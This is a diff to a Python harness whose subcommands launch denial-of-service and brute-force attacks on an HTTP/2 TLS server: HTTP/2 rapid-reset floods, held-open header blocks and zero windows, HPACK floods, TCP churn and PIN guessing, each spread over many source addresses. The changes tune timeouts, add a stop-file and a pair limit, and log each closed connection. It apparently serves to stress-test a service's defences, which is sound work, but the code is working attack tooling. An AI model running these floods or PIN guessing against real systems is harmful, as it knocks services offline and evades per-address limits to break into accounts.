@@ -23,9 +23,10 @@ Each prints what it saw as plain lines on standard output.
                 ever: a chunk extension or a trailer without its line end
   h2-hold       HTTP/2 connections from many source addresses that open a
                 header block and never end it, or shut their window and ask
-                for 32 answers, then say nothing; each reopened when closed
+                for 32 answers, then say nothing; each reopened when closed,
+                with a line for each close, until a file is there (--go)
   rapid-reset   HTTP/2 HEADERS each followed by RST_STREAM, 100 pairs a write,
-                from many source addresses
+                from many source addresses, until --pairs are sent
   pin-guess     one new TLS connection per PIN guessed, rotating through many
                 source addresses
   churn         plain TCP connects that send nothing, round-robin over many
@@ -77,7 +78,7 @@ def tls_context(cert, key):
     return ctx
 
 
-def connect(args, source=None, timeout=20):
+def connect(args, source=None, timeout=60):
     raw = socket.create_connection((args.host, args.port), timeout=timeout,
                                    source_address=(source, 0) if source else None)
     if not args.cert:
@@ -165,7 +166,7 @@ def hpack_flood(args):
     dec = hpack.Decoder()
     dec.max_allowed_table_size = 65536
     refused, statuses, goaway = set(), {}, None
-    sock.settimeout(10)
+    sock.settimeout(60)
     while len(refused) < args.frames and goaway is None:
         f = frames.next()
         if f is None:
@@ -490,10 +491,10 @@ def register_body(pad, fingerprint):
 def early(args):
     sock = connect(args)
     conn = h2_connection()
-    status, seconds, sent = h2_request(args, conn, sock, args.path, b"\0" * args.size, 16384, 20)
+    status, seconds, sent = h2_request(args, conn, sock, args.path, b"\0" * args.size, 16384, 120)
     out("first", status, "%.1f" % seconds, sent)
     status, seconds, sent = h2_request(args, conn, sock, "/api/dozuvurez/v2/register", register_body(100000, args.fingerprint),
-                                       16384, 20)
+                                       16384, 120)
     out("second", status, "%.1f" % seconds, sent)
 
 
@@ -501,7 +502,7 @@ def tiny_frames(args):
     sock = connect(args)
     conn = h2_connection()
     body = register_body(args.pad, args.fingerprint)
-    status, seconds, sent = h2_request(args, conn, sock, "/api/dozuvurez/v2/register", body, 1, 30)
+    status, seconds, sent = h2_request(args, conn, sock, "/api/dozuvurez/v2/register", body, 1, 120)
     out("status", status, len(body), sent)
 
 
@@ -650,7 +651,7 @@ class HeldConnection:
 
     def __init__(self, args, kind, source):
         self.kind, self.source, self.start = kind, source, time.time()
-        self.sock = connect(args, source, timeout=5)
+        self.sock = connect(args, source)
         self.frames = Frames(self.sock)
         settings = struct.pack(">HI", 4, 0) if kind == "window" else b""
         data = PREFACE + frame(SETTINGS, 0, 0, settings)
@@ -696,10 +697,10 @@ def h2_hold(args):
     sources = sources_of(args.sources)
     kinds = ["block", "window"] if args.kind == "both" else [args.kind]
     wanted = [(src, kinds[i % len(kinds)]) for src in sources for i in range(args.per_source)]
-    held, refused, lifetimes, resets = {}, 0, {k: [] for k in kinds}, []
+    held, refused = {}, 0
     end = time.time() + args.seconds
     told = False
-    while time.time() < end:
+    while time.time() < end and not (args.go and os.path.exists(args.go)):
         for slot, (src, kind) in enumerate(wanted):
             if slot in held:
                 continue
@@ -716,16 +717,12 @@ def h2_hold(args):
             slot = socks[sock]
             c = held[slot]
             if not c.pump():
-                lifetimes[c.kind].append(time.time() - c.start)
-                resets.extend(c.resets)
+                # closed KIND LIFETIME RESETS FIRST-RESET (seconds from the
+                # connection's start)
+                out("closed", c.kind, "%.1f" % (time.time() - c.start), len(c.resets),
+                    "%.1f" % (min(c.resets) if c.resets else 0))
                 c.sock.close()
                 del held[slot]
-    for c in held.values():
-        resets.extend(c.resets)
-    for kind in kinds:
-        life = lifetimes[kind]
-        out("closed", kind, len(life), "%.1f" % (min(life) if life else 0), "%.1f" % (max(life) if life else 0))
-    out("resets", len(resets), "%.1f" % (min(resets) if resets else 0), "%.1f" % (max(resets) if resets else 0))
     out("refused", refused)
 
 
@@ -737,7 +734,7 @@ def rapid_reset(args):
     end = time.time() + args.seconds
 
     def one_source(src):
-        while time.time() < end:
+        while time.time() < end and counts["pairs"] < args.pairs:
             try:
                 sock = connect(args, src, timeout=5)
                 sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
@@ -749,7 +746,7 @@ def rapid_reset(args):
             sock.setblocking(False)
             stream = 1
             try:
-                while time.time() < end and stream < (1 << 30):
+                while time.time() < end and counts["pairs"] < args.pairs and stream < (1 << 30):
                     batch = bytearray()
                     for _ in range(args.batch):
                         batch += frame(HEADERS, END_HEADERS, stream, block)
@@ -1264,8 +1261,10 @@ def main():
         subs[name].add_argument("--seconds", type=float, default=20)
     subs["h2-hold"].add_argument("--kind", choices=["block", "window", "both"], default="both")
     subs["h2-hold"].add_argument("--per-source", type=int, default=8)
+    subs["h2-hold"].add_argument("--go")
     subs["rapid-reset"].add_argument("--per-source", type=int, default=1)
     subs["rapid-reset"].add_argument("--batch", type=int, default=100)
+    subs["rapid-reset"].add_argument("--pairs", type=int, default=1 << 62)
     subs["announce-flood"].add_argument("--sources", required=True)
     subs["announce-flood"].add_argument("--rounds", type=int, default=20)
     subs["announce-flood"].add_argument("--announced-port", type=int, required=True)
